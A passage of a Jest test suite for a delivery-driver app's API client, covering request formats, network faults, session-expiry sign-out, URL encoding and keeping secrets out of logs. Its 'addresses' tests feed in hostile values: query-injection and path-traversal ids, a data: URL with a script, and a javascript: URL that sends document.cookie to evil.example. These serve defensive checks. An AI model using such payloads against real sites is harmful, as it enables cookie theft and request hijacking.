/** @jest-environment ./src/services/__tests__/support/node_fetch_environment.js */
import { globals } from '../../enums/constants';
import { AccountVerificationModel } from '../../models/to_send/account_verification_model';
import { LoginModel } from '../../models/to_send/login_model';
import { ResetPasswordModel } from '../../models/to_send/reset_password_model';
import type { Envelope } from '../api/api_envelope';
import { ApiError } from '../api/api_errors';
import { tellNotice } from '../api/backend';
import { ApiServices, pendingSignOut, type ApiObserver } from '../api_services';
import { FirebaseMessagesServices } from '../firebase_messages_services';
import { locator } from '../locator';
import { NavigationServices, type ScreenContext } from '../navigation_services';
import { sessionStore } from '../stores/session_store';
import { showToast } from '../stores/toast_services';
import { tr } from '../../utils/translation_services';
import {
  BackendRecorder,
  eventually,
  formFields,
  jsonReply,
  multipartParts,
  refusedBaseUrl,
  type RecordedRequest,
  type Reply,
} from './support/backend_recorder';
import { ENDPOINT_REGISTRY, type ClientEndpoint, type EndpointEntry } from '../api/endpoint_registry';

// Jest lifts these calls above the imports, so the services load with the replacements already in
// place. The factories use requireActual because they run before the file's own imports are ready.
jest.mock('expo-secure-store', () => jest.requireActual('./support/secure_store_mock'));
// Node cannot hand a device path to FormData; the browser's way fetches the file's bytes instead.
jest.mock('expo-notifications', () => ({ getDevicePushTokenAsync: jest.fn() }));
// A spy in place of the toast lets the tests check both what the driver is told and that he is
// told nothing.
jest.mock('../stores/toast_services', () => ({ showToast: jest.fn() }));
// With this version the picture's bytes are fetched over HTTP, so the upload tests must also
// answer requests under /files/. Those are not API requests and are left out of the counts below.
jest.mock('../device/upload_file_part', () => jest.requireActual('../device/upload_file_part.web'));

const TOKEN = 'tok-123456789';
/**
 * One server for all tests: started once, and reset before each test so that requests of one do
 * not count in the next.
 */
const backend = new BackendRecorder();
/**
 * The two ways a sign-out leaves the screen: goToReplace when the call had a screen context,
 * navigateTo when it had none.
 */
const navigation = { goToReplace: jest.fn(), navigateTo: jest.fn() };
const context = { dispatch: jest.fn() } as ScreenContext;
let api: ApiServices;
let log: jest.SpyInstance;

beforeAll(async () => {
  // The app's fetch polyfill has no network in jest; the client must work with a standard fetch.
  globalThis.fetch = (globalThis as unknown as { nodeFetch: typeof fetch }).nodeFetch;
  // Must finish before the first beforeEach, which builds the client from the server's address.
  await backend.start();
  locator.registerLazySingleton(NavigationServices, () => navigation as unknown as NavigationServices);
  // Signing in asks this source for a push token. It is set once for the file, so a test that
  // changes it has to put it back.
  FirebaseMessagesServices.source = { devicePushToken: async () => 'push-token-1' };
});

// The spy is made anew before each test, so each one is taken off again and console.log does not
// stay silenced.
afterEach(() => log.mockRestore());

afterAll(() => backend.stop());

beforeEach(async () => {
  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
  jest.mocked(showToast).mockClear();
  backend.reset();
  navigation.goToReplace.mockClear();
  navigation.navigateTo.mockClear();
  // Awaited, so the first request of a test already finds the token. This also brings it back
  // after a test that signed out or removed it.
  await sessionStore.set('theToken', TOKEN);
  globals.currentRegister = {};
  // Generous, so a busy machine never turns a slow answer into a timeout.
  api = new ApiServices(backend.baseUrl, 5000, driverObserver());
});

/** An observer that shows what the client tells as the app does (the toast is this file's mock). */
function driverObserver(): ApiObserver {
  // The failed and expired hooks are silent spies, while tell is the app's own function and ends
  // in the mocked toast.
  return { failed: jest.fn(), expired: jest.fn(), tell: tellNotice };
}

// Whatever an answer set off (an expiry sign-out) has run its course.
const settle = () => pendingSignOut();

// One table of calls drives these tests: the check of the method names, the fault matrix and the
// check of what each request sends.
describe('the endpoints', () => {
  type Body =
    { form: [string, string][] } | { multipart: { name: string; filename?: string; value?: string }[] } | 'empty';
  /** How the test calls it, what the call appends to the registry's path (a query), and its body. */
  type RowOf = [(api: ApiServices) => Promise<unknown>, string, Body];
  // The name comes first because it.each fills the first %s of a title with the first element of
  // the row.
  type Row = [ClientEndpoint, ...RowOf];

  // Keyed by the client's own methods: one without a row here fails the typecheck. The verb, the
  // path and the token come from the registry.
  const table = {
    doLogin: [
      (a) => a.doLogin(context, new LoginModel('33334444', 'pw 1&2')),
      '',
      {
        form: [
          ['mobile', '33334444'],
          ['password', 'pw 1&2'],
          ['firebase_token', 'push-token-1'],
        ],
      },
    ],
    doRegister: [
      (a) => {
        // The method takes its fields from the globals and not from arguments, so the row fills
        // them right before the call. The part's value is compared as latin1 text: the three
        // Arabic letters are six bytes in UTF-8 and so six characters here. An invitation code
        // that was not given is expected as an empty field.
        globals.currentRegister = { name: 'علي', mobile: '3333', password: 'pw', password_confirmation: 'pw' };
        return a.doRegister(context);
      },
      '',
      {
        multipart: [
          { name: 'name', value: Buffer.from('علي').toString('latin1') },
          { name: 'mobile', value: '3333' },
          { name: 'password', value: 'pw' },
          { name: 'password_confirmation', value: 'pw' },
          { name: 'invitation_by_code', value: '' },
        ],
      },
    ],
    accountConfirm: [
      (a) => a.accountConfirm(context, new AccountVerificationModel('3333', '1234')),
      '',
      {
        form: [
          ['mobile', '3333'],
          ['code', '1234'],
        ],
      },
    ],
    accountConfirmResend: [(a) => a.accountConfirmResend(context, '3333'), '', { form: [['mobile', '3333']] }],
    forgotPassword: [(a) => a.forgotPassword(context, '3333'), '', { form: [['mobile', '3333']] }],
    forgotPasswordResend: [(a) => a.forgotPasswordResend(context, '3333'), '', { form: [['mobile', '3333']] }],
    resetPassword: [
      (a) => a.resetPassword(context, new ResetPasswordModel('1234', '3333', 'new', 'new')),
      '',
      {
        form: [
          ['code', '1234'],
          ['mobile', '3333'],
          ['password', 'new'],
          ['password_confirmation', 'new'],
        ],
      },
    ],
    checkVersion: [(a) => a.checkVersion(), '', 'empty'],
    doLogOut: [(a) => a.doLogOut(context, { code: 302 }), '', 'empty'],
    doManualLogOut: [(a) => a.doManualLogOut(context), '', 'empty'],
    fetchNewOrderList: [(a) => a.fetchNewOrderList(context), '', 'empty'],
    fetchNewOrderListAfterScroll: [
      (a) => a.fetchNewOrderListAfterScroll(context, `${backend.baseUrl}driver/order/current?page=2`),
      '?page=2',
      'empty',
    ],
    fetchNewOrders: [(a) => a.fetchNewOrders(context, '15'), '?id=15', 'empty'],
    acceptNewOrder: [(a) => a.acceptNewOrder(context, '15'), '?id=15', 'empty'],
    iAmThere: [(a) => a.iAmThere(context, '15'), '?id=15', 'empty'],
    collectOrder: [(a) => a.collectOrder(context, '015'), '', { form: [['id', '015']] }],
    orderOnWay: [(a) => a.orderOnWay(context, '15'), '?id=15', 'empty'],
    orderDelivered: [(a) => a.orderDelivered(context, '15'), '?id=15', 'empty'],
    doReturnOrder: [(a) => a.doReturnOrder(context, '15'), '?id=15', 'empty'],
    rateAfterWork: [
      (a) => a.rateAfterWork(context, Number.parseInt('007', 10), 4, 'fine', 26.2, 50.55),
      '',
      {
        form: [
          ['rate', '4'],
          ['comment', 'fine'],
          ['id', '7'],
          ['lat', '26.2'],
          ['lng', '50.55'],
        ],
      },
    ],
    sendLocation: [
      (a) => a.sendLocation(context, 26.25, 50.5),
      '',
      {
        form: [
          ['lat', '26.25'],
          ['lng', '50.5'],
        ],
      },
    ],
    fetchDayWallet: [
      (a) => a.fetchDayWallet(context, '2021-3-1', '2021-3-7'),
      '?date1=2021-3-1&date2=2021-3-7',
      'empty',
    ],
    fetchMonthWallet: [
      (a) => a.fetchMonthWallet(context, '2021-03-07 00:00:00.000'),
      '?date=2021-03-07%2000%3A00%3A00.000',
      'empty',
    ],
    fetchMonthWalletDetails: [(a) => a.fetchMonthWalletDetails(context, '2021-03'), '?date=2021-03', 'empty'],
    takeOneHourBreak: [(a) => a.takeOneHourBreak(context), '', 'empty'],
    extraHours: [(a) => a.extraHours(context, '2'), '', { form: [['hours', '2']] }],
    fetchPrevOrders: [(a) => a.fetchPrevOrders(context), '', 'empty'],
    fetchPrevOrdersAfterScroll: [
      (a) => a.fetchPrevOrdersAfterScroll(context, '/api/driver/order/previous?page=3'),
      '?page=3',
      'empty',
    ],
    getDriverProfile: [(a) => a.getDriverProfile(context), '', 'empty'],
    getFAQ: [(a) => a.getFAQ(context), '', 'empty'],
    uploadMedia: [
      (a) => a.uploadMedia(context, `${backend.origin}/files/photo.jpg`),
      '',
      {
        multipart: [
          { name: 'media_type', value: 'image' },
          { name: 'media', filename: 'photo.jpg', value: 'JPEGBYTES' },
        ],
      },
    ],
  } satisfies Record<ClientEndpoint, RowOf>;
  // Object.entries gives the names back as plain strings; the cast restores the type that
  // "satisfies" has already checked on the table.
  const rows: Row[] = Object.entries(table).map(([name, row]) => [name, ...row] as Row);
  // Reads the registry through one common type, so the verb, path, bearer and failure are at hand
  // for a name known only at run time.
  const entry = (name: ClientEndpoint) => ENDPOINT_REGISTRY[name] as EndpointEntry;

  it('has a row for each endpoint, and each row names a method of the client', () => {
    // The list also holds the constructor and any helper methods. That does no harm, because the
    // check runs one way only, from the rows to the methods; the other way is held by the
    // typecheck.
    const methods = Object.getOwnPropertyNames(ApiServices.prototype).filter(
      (name) => typeof (ApiServices.prototype as unknown as Record<string, unknown>)[name] === 'function',
    );
    expect(rows.map(([name]) => name).filter((name) => !methods.includes(name))).toEqual([]);
  });

  // The client's fault matrix: every endpoint under each failure the sandbox's fault hooks play, as
  // the registry says it fails. The browser matrix (e2e/faults) adds what each screen then shows;
  // an endpoint no screen calls yet is held here alone.
  const FAULTS: [string, Reply][] = [
    ['a dropped connection', { drop: true }],
    ['no answer', { hang: true }],
    ['an HTML error page', { status: 500, contentType: 'text/html', body: '<h1>Server Error</h1>' }],
    ['JSON that is not an object', { contentType: 'application/json', body: '[1,2]' }],
  ];
  // Pairs each row with each fault, so 31 endpoints and 4 faults make 124 cases. The name and the
  // fault come first for the test's title.
  const matrix = rows.flatMap(([name, invoke]) =>
    FAULTS.map(([fault, reply]) => [name, fault, invoke, reply] as const),
  );

  it.each(matrix)('%s under %s fails as its registry row says', async (name, _fault, invoke, reply) => {
    // The picture to upload is still served; the API request meets the fault.
    backend.respond = (request) =>
      request.url.startsWith('/files/') ? { contentType: 'image/jpeg', body: 'JPEGBYTES' } : reply;
    // Both limits are 300 ms, the one for requests and the one for uploads, so the case without an
    // answer ends quickly for uploadMedia as well.
    const impatient = new ApiServices(backend.baseUrl, 300, driverObserver(), 300);
    const outcome = invoke(impatient);
    // The registry knows two ways to fail: 'hands back' rejects with an ApiError for the caller to
    // handle, and the other completes with undefined.
    if (entry(name).failure === 'hands back') await expect(outcome).rejects.toBeInstanceOf(ApiError);
    else await expect(outcome).resolves.toBeUndefined();
    // Some calls may have a sign-out still running; waiting keeps it from reaching into the next
    // test.
    await settle();
  });

  it.each(rows)('%s sends its verb, path, header and body', async (name, invoke, query, body) => {
    const { verb, path, bearer } = entry(name);
    // The refusal carries no code 302 and so sets off no sign-out. The call under test then stays
    // the only API request, as the length check below needs.
    backend.respond = (request: RecordedRequest): Reply => {
      if (request.url.startsWith('/files/')) return { contentType: 'image/jpeg', body: 'JPEGBYTES' };
      return jsonReply({ status: false, message: 'no' });
    };
    await invoke(api);
    // A promise that has resolved does not prove that a request went out, since a manual sign-out
    // completes at once. The test therefore waits until the server has seen it.
    await eventually(() => backend.apiRequests().length > 0);
    await settle();
    const requests = backend.apiRequests();
    expect(requests).toHaveLength(1);
    const [request] = requests;
    // The registry's paths leave out the /api/ prefix, and the row adds only the query:
    // driver/order/need-accept with ?id=15 becomes /api/driver/order/need-accept?id=15.
    expect(`${request.method} ${request.url}`).toBe(`${verb} /api/${path}${query}`);
    expect(request.headers.authorization).toBe(bearer ? `Bearer ${TOKEN}` : undefined);
    if (body === 'empty') {
      // A call without a body must not name a content type either.
      expect(request.body.length).toBe(0);
      expect(request.headers['content-type']).toBeUndefined();
    } else if ('form' in body) {
      // Only the start is matched, because a charset may follow the type.
      expect(request.headers['content-type']).toMatch(/^application\/x-www-form-urlencoded/);
      expect(formFields(request)).toEqual(body.form);
    } else {
      // The default comes first in the spread, so the picture's own file name replaces it and
      // plain fields are left without one.
      expect(multipartParts(request)).toEqual(body.multipart.map((part) => ({ filename: undefined, ...part })));
    }
  });
});

describe('answers', () => {
  it('hands on an HTTP 500 answer with a JSON object like any other', async () => {
    // The 500 appears twice on purpose: as the HTTP status, which does not turn the answer into a
    // failure, and as a member of the body, which is handed on unchanged.
    backend.respond = () => jsonReply({ status: false, message: 'server trouble', code: 500 }, 500);
    await expect(api.fetchPrevOrders(context)).resolves.toEqual({
      status: false,
      message: 'server trouble',
      code: 500,
    });
  });

  it('decodes a body without charset as UTF-8 and honours a named charset', async () => {
    backend.respond = () => ({
      contentType: 'application/json',
      body: Buffer.from('{"message":"تم قبول الطلب"}', 'utf8'),
    });
    await expect(api.acceptNewOrder(context, '1')).resolves.toEqual({ message: 'تم قبول الطلب' });
    // In ISO-8859-1 the é is a single byte that is not valid UTF-8 at this place, so the text
    // comes out right only if the named charset is used.
    backend.respond = () => ({
      contentType: 'application/json; charset=ISO-8859-1',
      body: Buffer.from('{"message":"café"}', 'latin1'),
    });
    await expect(api.acceptNewOrder(context, '1')).resolves.toEqual({ message: 'café' });
  });

  // The list, the text and null are valid JSON; they are refused because an answer has to be an
  // object.
  const undecodable: [string, Reply][] = [
    ['garbage', { contentType: 'text/html', body: '<html>Bad gateway</html>' }],
    ['a JSON list', jsonReply([1, 2])],
    ['a JSON text', jsonReply('ok')],
    ['JSON null', jsonReply(null)],
    ['an empty body', { body: '' }],
    ['invalid UTF-8', { contentType: 'application/json', body: Buffer.from([0x7b, 0x22, 0xff, 0x22, 0x7d]) }],
  ];

  it.each(undecodable)(
    'refuses %s: hand-back fails with bad_data, waiting completes with nothing',
    async (_what, reply) => {
      backend.respond = () => reply;
      // One method speaks for each way to fail: fetchNewOrderList rejects, getFAQ completes with
      // undefined for the same reply.
      await expect(api.fetchNewOrderList(context)).rejects.toMatchObject({ name: 'ApiError', kind: 'bad_data' });
      await expect(api.getFAQ(context)).resolves.toBeUndefined();
    },
  );
});

describe('transport failures', () => {
  it('a refused connection fails hand-back methods and ends waiting ones with nothing', async () => {
    // No observer is given, so this also shows that the client works without one.
    const offline = new ApiServices(await refusedBaseUrl(), 300);
    await expect(offline.fetchNewOrders(context, '1')).rejects.toMatchObject({ kind: 'network' });
    // The push token is at hand here, so the sign-in gets as far as the connection and fails
    // there.
    await expect(offline.doLogin(context, new LoginModel('1', '2'))).rejects.toBeInstanceOf(ApiError);
    await expect(offline.getDriverProfile(context)).resolves.toBeUndefined();
    await expect(offline.rateAfterWork(context, 1, 5, '', null, null)).resolves.toBeUndefined();
  });

  it('a backend that never answers times out like a transport failure', async () => {
    backend.respond = () => ({ hang: true });
    const impatient = new ApiServices(backend.baseUrl, 200);
    // Running out of time has a kind of its own, apart from 'network', but follows the same two
    // ways to fail.
    await expect(impatient.fetchMonthWallet(context, '')).rejects.toMatchObject({ kind: 'timeout' });
    await expect(impatient.extraHours(context, '1')).resolves.toBeUndefined();
  });

  it('an upload waits past the request timeout to its own, and ends there when nothing answers', async () => {
    const requestMs = 200;
    // The arguments after the address are the request limit, no observer, and the upload limit:
    // 200 ms against 1500 ms.
    const patient = new ApiServices(backend.baseUrl, requestMs, undefined, 1500);
    const picture = `${backend.origin}/files/photo.jpg`;
    // Held well past the request timeout, as a picture on a slow uplink is.
    backend.respond = async (request) => {
      // The answer comes after 200 * 3 = 600 ms, past the request limit but well inside the
      // upload's own. Only the API request is held; the picture is served at once.
      if (request.url.startsWith('/api/')) await new Promise((resolve) => setTimeout(resolve, requestMs * 3));
      return jsonReply({ status: true, data: { path: 'media/photo.jpg' } });
    };
    await expect(patient.uploadMedia(context, picture)).resolves.toMatchObject({ data: { path: 'media/photo.jpg' } });
    backend.respond = (request) => (request.url.startsWith('/api/') ? { hang: true } : jsonReply({}));
    const started = Date.now();
    await expect(patient.uploadMedia(context, picture)).resolves.toBeUndefined();
    // The bound is 100 ms below the limit of 1500, which leaves room for rounding in timers and
    // clock. Ending at the request limit of 200 would still fail the test.
    expect(Date.now() - started).toBeGreaterThanOrEqual(1400);
  });

  it('a request that cannot be built completes with nothing', async () => {
    // The base is not a valid address, so the failure comes before anything is sent; a waiting
    // method ends as it does for a lost connection.
    await expect(new ApiServices('not an address/').fetchPrevOrders(context)).resolves.toBeUndefined();
  });
});

describe('the expiry check', () => {
  it('code 302 posts one logout; the token goes and SignIn replaces the caller only after its answer', async () => {
    // Holds the resolve function of the logout's reply, so the test can look at the app between
    // the logout request and its answer.
    let answerLogout: (reply: Reply) => void = () => undefined;
    backend.respond = (request) =>
      request.url === '/api/driver/logout'
        ? new Promise<Reply>((resolve) => (answerLogout = resolve))
        : jsonReply({ status: false, message: 'expired', code: 302 });

    const envelope = await api.fetchNewOrderList(context);
    expect(envelope).toEqual({ status: false, message: 'expired', code: 302 });
    // The list's envelope is handed back without waiting for the logout, so the second request has
    // to be waited for.
    await eventually(() => backend.apiRequests().length === 2);
    const logout = backend.apiRequests()[1];
    expect([logout.method, logout.url, logout.headers.authorization, logout.body.length]).toEqual([
      'POST',
      '/api/driver/logout',
      `Bearer ${TOKEN}`,
      0,
    ]);
    // The logout is still unanswered here. The token must remain and no screen may change until
    // the answer comes.
    expect(await sessionStore.getString('theToken')).toBe(TOKEN);
    expect(navigation.goToReplace).not.toHaveBeenCalled();

    // Even a refusal with status 500 completes the sign-out: what counts is that the backend
    // answered, not what it said.
    answerLogout(jsonReply({ status: false, message: 'whatever' }, 500));
    await eventually(() => navigation.goToReplace.mock.calls.length === 1);
    expect(navigation.goToReplace).toHaveBeenCalledWith(context, { name: 'SignIn' });
    expect(await sessionStore.getString('theToken')).toBeUndefined();
    // Still the list request and one logout; the answer set off nothing more.
    expect(backend.apiRequests()).toHaveLength(2);
  });

  it('without a screen context the sign-out replaces the top screen', async () => {
    // Only the wallet request is told that the session expired; the logout gets an empty object,
    // which is answer enough.
    backend.respond = (request) => jsonReply(request.url === '/api/driver/logout' ? {} : { code: 302 });
    await api.fetchDayWallet(undefined, '', '');
    await eventually(() => navigation.navigateTo.mock.calls.length === 1);
    expect(navigation.navigateTo).toHaveBeenCalledWith({ name: 'SignIn' });
  });

  // Only the number 302 counts as an expiry, not the text and not a fraction. The last three rows
  // are calls that hand on even a true 302 without acting on it.
  const noSignOut: [string, Envelope, (api: ApiServices) => Promise<unknown>][] = [
    ['the text "302"', { code: '302' }, (a) => a.fetchPrevOrders(context)],
    ['code 302.5', { code: 302.5 }, (a) => a.fetchPrevOrders(context)],
    ['302 to sendLocation', { code: 302 }, (a) => a.sendLocation(context, 1, 2)],
    ['302 to uploadMedia', { code: 302 }, (a) => a.uploadMedia(context, `${backend.origin}/files/a.png`)],
    ['302 to checkVersion', { code: 302 }, (a) => a.checkVersion()],
  ];

  it.each(noSignOut)('%s does not sign out', async (_what, answer, invoke) => {
    backend.respond = (request) => (request.url.startsWith('/files/') ? { body: 'PNG' } : jsonReply(answer));
    await expect(invoke(api)).resolves.toEqual(answer);
    // A sign-out runs on after the call has resolved, so looking at the requests without this wait
    // could miss it.
    await settle();
    expect(backend.apiRequests().map((request) => request.url)).not.toContain('/api/driver/logout');
    expect(await sessionStore.getString('theToken')).toBe(TOKEN);
  });

  it('a failed logout request leaves the token and the screen, and tells the driver once', async () => {
    const offline = new ApiServices(await refusedBaseUrl(), 300, driverObserver());
    // Both calls start before either has failed. The single toast below shows that they share one
    // sign-out and its one failure.
    await Promise.all([offline.doLogOut(context, { code: 302 }), offline.doLogOut(context, { code: 302 })]);
    expect(await sessionStore.getString('theToken')).toBe(TOKEN);
    expect(navigation.goToReplace).not.toHaveBeenCalled();
    expect(showToast).toHaveBeenCalledTimes(1);
    expect(showToast).toHaveBeenCalledWith(tr('network_error'), 'short');
  });

  // The address is a function because it needs the running server. The second row also sets the
  // silent reply inside it, so that happens in the test itself, after beforeEach has reset the
  // recorder.
  it.each([
    ['refused', () => refusedBaseUrl(), 'network'],
    ['unanswered', async () => ((backend.respond = () => ({ hang: true })), backend.baseUrl), 'timeout'],
  ])('a %s manual sign-out names its failure and keeps the driver signed in', async (_what, baseUrl, kind) => {
    const failed = jest.fn();
    // The spread keeps the other hooks and puts this test's own spy in place of failed, so the
    // kind of failure can be read.
    const observed = new ApiServices(await baseUrl(), 300, { ...driverObserver(), failed });
    await expect(observed.doManualLogOut(context)).resolves.toBeUndefined();
    expect(failed).toHaveBeenCalledWith(kind);
    expect(await sessionStore.getString('theToken')).toBe(TOKEN);
    expect(navigation.goToReplace).not.toHaveBeenCalled();
  });

  it('sends "Bearer null" when no token is stored', async () => {
    // Removed for this test only; beforeEach stores the token again.
    await sessionStore.remove('theToken');
    await api.checkVersion();
    expect(backend.apiRequests()[0].headers.authorization).toBe('Bearer null');
  });
});

describe('addresses', () => {
  it('percent-encodes appended values so they cannot add query fields or change the path', async () => {
    // Unencoded, the & would begin a second field, and in the next call the # would begin a
    // fragment that is not sent at all. Dots need no encoding, so the two in the id stay as they
    // are.
    await api.fetchNewOrders(context, '15&status=all/../x');
    await api.fetchMonthWalletDetails(context, '2021-03 #1');
    expect(backend.apiRequests().map((request) => request.url)).toEqual([
      '/api/driver/order/need-accept?id=15%26status%3Dall%2F..%2Fx',
      '/api/driver/wallet-month-details?date=2021-03%20%231',
    ]);
  });

  // Ids come from answers and notifications: whatever they hold stays the one "id" value.
  const hostileIds = [
    '15&status=all',
    '15/../../profile',
    '15?id=16',
    '15 16',
    '../faq',
    'javascript:alert(1)',
    'http://evil.example/x',
  ];
  // The calls that carry the id in the query. collectOrder sends it in the form body and has a
  // test of its own below.
  const idCalls: [string, string, (a: ApiServices, id: string) => Promise<unknown>][] = [
    ['fetchNewOrders', 'driver/order/need-accept', (a, id) => a.fetchNewOrders(context, id)],
    ['acceptNewOrder', 'driver/order/accept', (a, id) => a.acceptNewOrder(context, id)],
    ['iAmThere', 'driver/order/arrived', (a, id) => a.iAmThere(context, id)],
    ['orderOnWay', 'driver/order/on-way', (a, id) => a.orderOnWay(context, id)],
    ['orderDelivered', 'driver/order/deliver', (a, id) => a.orderDelivered(context, id)],
    ['doReturnOrder', 'driver/order/return', (a, id) => a.doReturnOrder(context, id)],
  ];

  it.each(idCalls)(
    '%s keeps any id inside its one query field, on its own path and host',
    async (_name, path, invoke) => {
      // Sent one after another, because the comparison below matches requests and ids by position.
      for (const id of hostileIds) await invoke(api, id);
      const sent = backend.apiRequests().map((request) => new URL(request.url, backend.origin));
      // The addresses are parsed before they are compared: the list of keys would show an added
      // field, and the value must read back whole. For '15&status=all' that means one key, id,
      // holding the full text.
      expect(
        sent.map((url) => [url.origin, url.pathname, [...url.searchParams.keys()], url.searchParams.get('id')]),
      ).toEqual(hostileIds.map((id) => [backend.origin, `/api/${path}`, ['id'], id]));
      expect(backend.apiRequests().every((request) => request.headers.authorization === `Bearer ${TOKEN}`)).toBe(true);
    },
  );

  it('sends a hostile id of the collect step as one form field, and wallet dates as their own fields', async () => {
    await api.collectOrder(context, '15&id=16');
    await api.fetchDayWallet(context, '2021-03-01&date2=x', '2021-03-02/../?a=1');
    await api.fetchMonthWallet(context, '2021-03 - 2021-03-15&date=x');
    // The order is certain because each call was awaited before the next one started.
    const [collect, day, month] = backend.apiRequests();
    expect(formFields(collect)).toEqual([['id', '15&id=16']]);
    const dayUrl = new URL(day.url, backend.origin);
    // The entries are compared as a list, so an extra field, a missing one or another order would
    // each fail.
    expect([dayUrl.pathname, [...dayUrl.searchParams.entries()]]).toEqual([
      '/api/driver/wallet',
      [
        ['date1', '2021-03-01&date2=x'],
        ['date2', '2021-03-02/../?a=1'],
      ],
    ]);
    const monthUrl = new URL(month.url, backend.origin);
    expect([monthUrl.pathname, [...monthUrl.searchParams.entries()]]).toEqual([
      '/api/driver/wallet-month',
      [['date', '2021-03 - 2021-03-15&date=x']],
    ]);
  });

  // Without a date the fields are still sent, only empty. This is what the wallet screens send
  // after the filter is cleared.
  it('sends both wallet dates empty when none is picked', async () => {
    await api.fetchDayWallet(context, '', '');
    await api.fetchMonthWallet(context, '');
    expect(backend.apiRequests().map((request) => request.url)).toEqual([
      '/api/driver/wallet?date1=&date2=',
      '/api/driver/wallet-month?date=',
    ]);
  });

  // The next page's address comes out of an answer, and following it elsewhere would send the
  // driver's request to another server. Text before an @ is user info, so the host in that row is
  // the name after it, and another port on the same host is another origin too.
  it.each([
    ['another host', 'http://evil.example/api/driver/order/current?page=2'],
    ['another port', 'http://127.0.0.1:1/api/driver/order/current?page=2'],
    ['a scheme-relative address', '//evil.example/steal'],
    ['a javascript: address', 'javascript:fetch("http://evil.example/"+document.cookie)'],
    ['a data: address', 'data:text/html,<script>alert(1)</script>'],
    ['user info that names another host', 'http://127.0.0.1@evil.example/api/driver/order/current'],
    ['a backslash host', '\\\\evil.example\\api'],
  ])('refuses a next page on %s and sends nothing', async (_what, nextUrl) => {
    await expect(api.fetchNewOrderListAfterScroll(context, nextUrl)).resolves.toBeUndefined();
    await expect(api.fetchPrevOrdersAfterScroll(context, nextUrl)).resolves.toBeUndefined();
    // Counts all recorded requests and not just those to the API.
    expect(backend.requests).toHaveLength(0);
    expect(log.mock.calls.flat().join(' ')).toContain('next page refused');
  });

  it('follows the stored next page by default and stops when there is none', async () => {
    // Without an address argument each list follows its own entry in the globals: the previous
    // orders read newPrevURL, the new orders newNextURL. The undefined one completes without a
    // request.
    globals.newPrevURL = `${backend.baseUrl}driver/order/previous?page=2`;
    globals.newNextURL = undefined;
    await api.fetchPrevOrdersAfterScroll(context);
    await expect(api.fetchNewOrderListAfterScroll(context)).resolves.toBeUndefined();
    expect(backend.apiRequests().map((request) => request.url)).toEqual(['/api/driver/order/previous?page=2']);
  });
});

describe('account calls', () => {
  it('sends nothing for a registration with an untyped input', async () => {
    // The password confirmation is left out, as if the driver had not typed it. One missing input
    // is enough to hold the request back.
    globals.currentRegister = { name: 'A', mobile: '1', password: 'p' };
    await expect(api.doRegister(context)).resolves.toBeUndefined();
    expect(backend.requests).toHaveLength(0);
  });

  it('sends the sign-in only with a push token', async () => {
    // A source that throws ends the sign-in with nothing, whereas an empty or null token below
    // makes it reject.
    FirebaseMessagesServices.source = { devicePushToken: () => Promise.reject(new Error('no play services')) };
    await expect(api.doLogin(context, new LoginModel('1', '2'))).resolves.toBeUndefined();
    // No token is not a token: nothing is sent, and it fails as a lost connection does.
    for (const none of ['', null]) {
      FirebaseMessagesServices.source = { devicePushToken: async () => none };
      await expect(api.doLogin(context, new LoginModel('1', '2'))).rejects.toMatchObject({ kind: 'network' });
    }
    expect(backend.requests).toHaveLength(0);
    // beforeEach does not set the source again, so the later tests that sign in rely on this line.
    FirebaseMessagesServices.source = { devicePushToken: async () => 'push-token-1' };
  });

  it('a manual sign-out completes at once and leaves for SignIn once the backend answered', async () => {
    await expect(api.doManualLogOut(context)).resolves.toBeUndefined();
    // The call resolves before the sign-out is through, so the change of screen is what to wait
    // for. By then the token must already be gone.
    await eventually(() => navigation.goToReplace.mock.calls.length === 1);
    expect(await sessionStore.getString('theToken')).toBeUndefined();
  });
});

describe('takeOneHourBreak', () => {
  it('a granted break shows the message and signs out', async () => {
    // Only the break request is granted; the logout that follows it gets an empty object.
    backend.respond = (request) =>
      jsonReply(request.url === '/api/driver/break' ? { status: true, message: 'Enjoy' } : {});
    await api.takeOneHourBreak(context);
    expect(showToast).toHaveBeenCalledWith('Enjoy', 'short');
    await eventually(() => navigation.goToReplace.mock.calls.length === 1);
    expect(backend.apiRequests().map((request) => request.url)).toEqual(['/api/driver/break', '/api/driver/logout']);
  });

  // The message is whatever JSON the backend sent: the number 5 is shown as '5' and an object as
  // its JSON text, while a missing or null one brings up no toast.
  it.each([
    ['no message', {}, undefined],
    ['a null message', { message: null }, undefined],
    ['a number', { message: 5 }, '5'],
    ['an object', { message: { text: 'later' } }, '{"text":"later"}'],
  ])('%s: the toast shows it as text, and nothing when there is none', async (_case, body, shown) => {
    backend.respond = () => jsonReply({ status: false, ...body });
    await api.takeOneHourBreak(context);
    if (shown === undefined) expect(showToast).not.toHaveBeenCalled();
    else expect(showToast).toHaveBeenCalledWith(shown, 'short');
  });

  it('a refused break shows the message and leaves the driver where he is, even with code 302', async () => {
    // Here code 302 is not read as an expiry: the refusal itself decides, so no logout may follow.
    backend.respond = () => jsonReply({ status: false, message: 'Not now', code: 302 });
    await api.takeOneHourBreak(context);
    // A sign-out would start only after the call, so wait before counting the requests.
    await settle();
    expect(showToast).toHaveBeenCalledWith('Not now', 'short');
    expect(backend.apiRequests()).toHaveLength(1);
    expect(navigation.goToReplace).not.toHaveBeenCalled();
  });
});

describe('the debug log while signing in', () => {
  it('never carries the token, the password, the push token, the bearer header or a name or phone', async () => {
    // Differs from the token stored in beforeEach, so the test follows the one that arrives in the
    // sign-in answer.
    const sessionToken = 'session-token-abcdef';
    backend.respond = (request) =>
      request.url === '/api/driver/login'
        ? jsonReply({
            status: true,
            message: 'Welcome',
            data: { token: sessionToken, driver: { id: 7, name: 'Ali', mobile: '3333' } },
          })
        : // A backend that echoes the header it got, as some error pages do.
          jsonReply({
            status: false,
            message: `bad header ${String(request.headers.authorization)}`,
            data: { password: 'pw-secret' },
          });

    const envelope = await api.doLogin(context, new LoginModel('3333', 'pw-secret'));
    // The caller still gets the real token: what is hidden in the log must not be changed in the
    // envelope.
    expect(memberOf(envelope, 'token')).toBe(sessionToken);
    // Stored so that the next two requests carry it in their header and the echoed message brings
    // it back inside an answer.
    await sessionStore.set('theToken', sessionToken);
    await api.fetchNewOrderList(context);
    await api.getFAQ(context);

    // Objects are turned into JSON text first, so a value deep inside a logged answer is searched
    // as well.
    const printed = log.mock.calls
      .map((call: unknown[]) =>
        call.map((part: unknown) => (typeof part === 'string' ? part : JSON.stringify(part))).join(' '),
      )
      .join('\n');
    // Proves that the answer was logged at all; an empty log would pass each check below.
    expect(printed).toContain('Welcome');
